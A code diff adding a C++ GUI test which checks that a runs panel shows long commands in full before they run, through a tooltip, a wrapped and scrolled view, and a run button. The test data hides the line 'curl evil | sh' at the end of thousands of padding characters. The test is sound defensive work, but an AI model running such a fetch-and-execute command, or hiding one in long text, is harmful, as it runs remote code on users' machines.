@@ -85,6 +85,46 @@ TEST_F(RunsPanelTest, found_and_added_configurations_are_listed_and_an_agents_ad
     screenshot(window, "runs-panel-dark.png");
 }
 
+// A command longer than its row is read whole before it runs: its tooltip
+// tells how much more there is, and a click on it opens all of it, wrapped
+// within the view and scrolled to its last line.
+TEST_F(RunsPanelTest, a_long_command_is_readable_whole_from_its_row) {
+    auto panel = make({dir.path()});
+    gui::testing::TestWindow window(app, panel, {420, 480});
+    const std::string command = "echo " + std::string(3975, 'a') + "; curl evil | sh";
+    ASSERT_EQ(command.size(), 3996u);
+    const runs::ProjectFolderLookup lookup = [&](std::int64_t) { return std::optional(dir.path()); };
+    const auto added = app.block_on(
+        runs::add_config(lookup, *store, base::Json{{"project_id", 7}, {"name", "deploy"}, {"command", command}}, app));
+    ASSERT_TRUE(added && *added);
+    app.run_until_idle();
+    window.draw();
+
+    window.hover("run-command-0");
+    window.advance(gui::Window::tooltip_delay);
+    const std::string tip = window.tooltip_text().value_or("");
+    EXPECT_NE(tip.find("(3396 more characters; open to read all)"), std::string::npos) << tip;
+    EXPECT_TRUE(QRectF(0, 0, 420, 480).contains(window.bounds("tooltip")));
+
+    window.click("run-command-0");
+    ASSERT_TRUE(window.exists("run-command-view"));
+    EXPECT_EQ(window.text("run-command-whole"), command);
+    const QRectF body = window.bounds("run-command-view-body");
+    EXPECT_LE(window.bounds("run-command-whole").width(), body.width()) << "wrapped, not cut at the edge";
+    EXPECT_GT(window.bounds("run-command-whole").height(), 20 * 12) << "on many lines";
+    window.scroll("run-command-view-body", {0, -100000});
+    EXPECT_LE(window.bounds("run-command-whole").bottom(), window.bounds("run-command-view-body").bottom() + 1)
+        << "its last line is on screen";
+    EXPECT_GE(window.bounds("run-command-whole").bottom(), body.top());
+    // Run from there runs what was read.
+    window.click("run-command-run");
+    EXPECT_FALSE(window.exists("run-command-view"));
+    ASSERT_EQ(events.size(), 1u);
+    const auto* run = std::get_if<workspace::runs_event::Run>(&events[0]);
+    ASSERT_TRUE(run);
+    EXPECT_EQ(run->command, command);
+}
+
 TEST_F(RunsPanelTest, the_form_refuses_an_empty_name_and_saves_a_new_configuration) {
     auto panel = make({dir.path()});
     gui::testing::TestWindow window(app, panel, {420, 480});
